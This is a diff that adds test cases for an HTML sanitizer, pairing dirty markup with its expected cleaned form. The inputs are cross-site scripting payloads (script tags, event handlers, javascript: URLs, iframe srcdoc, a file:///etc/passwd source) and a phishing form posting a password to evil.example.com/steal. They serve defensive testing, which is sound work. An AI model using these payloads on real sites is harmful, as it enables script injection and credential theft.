@@ -5,10 +5,29 @@ import { sanitizeHtml } from './html'
 
 describe('sanitizeHtml', () => {
   it.each([
+    // what runs
     ['<p>好<b>物</b></p><script>alert(1)</script>', '<p>好<b>物</b></p>'],
     ['<img src="a.png" onerror="alert(1)">', '<img src="a.png">'],
+    ['<img src=x onerror="alert(1)">', '<img src="x">'],
+    ['<p onclick="alert(1)" style="color:red">t</p>', '<p style="color:red">t</p>'],
+    ['<svg onload="alert(1)"><circle r="4"/></svg><p>t</p>', '<p>t</p>'],
+    // links keep only web addresses
     ['<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
+    ['<a href="mailto:a@example.com">m</a><a href="#top">h</a><a href="/rel">r</a>', '<a>m</a><a>h</a><a>r</a>'],
+    ['<a href="https://a.example.com/x?y=1">x</a>', '<a href="https://a.example.com/x?y=1">x</a>'],
+    // frames
     ['<iframe src="https://x.cn"></iframe><p>t</p>', '<p>t</p>'],
+    ['<iframe srcdoc="<script>parent.alert(1)</script>"></iframe><p>t</p>', '<p>t</p>'],
+    // forms and their controls, with or without an action; the form's own text stays
+    ['<form action="https://evil.example.com/steal"><p>说明</p><input name="pwd"><button>提交</button></form>', '<p>说明</p>'],
+    ['<form><textarea>x</textarea><select><option>a</option></select><button type="submit">确定</button></form><p>t</p>', '<p>t</p>'],
+    ['<p>填写<input type="text" formaction="https://evil.example.com/"></p>', '<p>填写</p>'],
+    // pictures and video stay, with addresses that may load
+    ['<img src="https://img.example.com/a.png" style="width:100%">', '<img src="https://img.example.com/a.png" style="width:100%">'],
+    ['<img src="data:image/svg+xml;base64,PHN2Zz4=">', '<img>'],
+    ['<img srcset="https://a.example.com/1.png 1x, javascript:alert(1) 2x" src="https://a.example.com/1.png">', '<img src="https://a.example.com/1.png">'],
+    ['<video src="https://v.example.com/a.mp4" poster="javascript:alert(1)" controls></video>', '<video src="https://v.example.com/a.mp4" controls=""></video>'],
+    ['<video controls><source src="https://v.example.com/a.mp4" type="video/mp4"><source src="file:///etc/passwd"></video>', '<video controls=""><source src="https://v.example.com/a.mp4" type="video/mp4"><source></video>'],
   ])('%s', (dirty, clean) => {
     expect(sanitizeHtml(dirty)).toBe(clean)
   })
